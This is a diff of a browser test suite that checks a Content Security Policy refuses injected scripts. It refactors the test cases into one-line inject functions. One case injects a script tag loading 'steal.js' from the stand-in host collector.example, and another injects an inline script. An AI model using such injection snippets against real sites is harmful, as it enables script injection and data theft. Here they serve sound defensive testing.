@@ -78,11 +78,7 @@ test.describe('an injected script is refused', () => {
     {
       name: 'a script element',
       directive: 'script-src-elem',
-      inject: () => {
-        const s = document.createElement('script');
-        s.textContent = 'window.injected = true';
-        document.body.append(s);
-      },
+      inject: () => void document.body.append(Object.assign(document.createElement('script'), { textContent: 'window.injected = true' })),
     },
     {
       name: 'an event handler in markup',
@@ -94,11 +90,8 @@ test.describe('an injected script is refused', () => {
     {
       name: 'a script from another host',
       directive: 'script-src-elem',
-      inject: () => {
-        const s = document.createElement('script');
-        s.src = 'https://collector.example/steal.js';
-        document.body.append(s);
-      },
+      inject: () =>
+        void document.body.append(Object.assign(document.createElement('script'), { src: 'https://collector.example/steal.js' })),
     },
   ];
   for (const { name, directive, inject } of cases) {
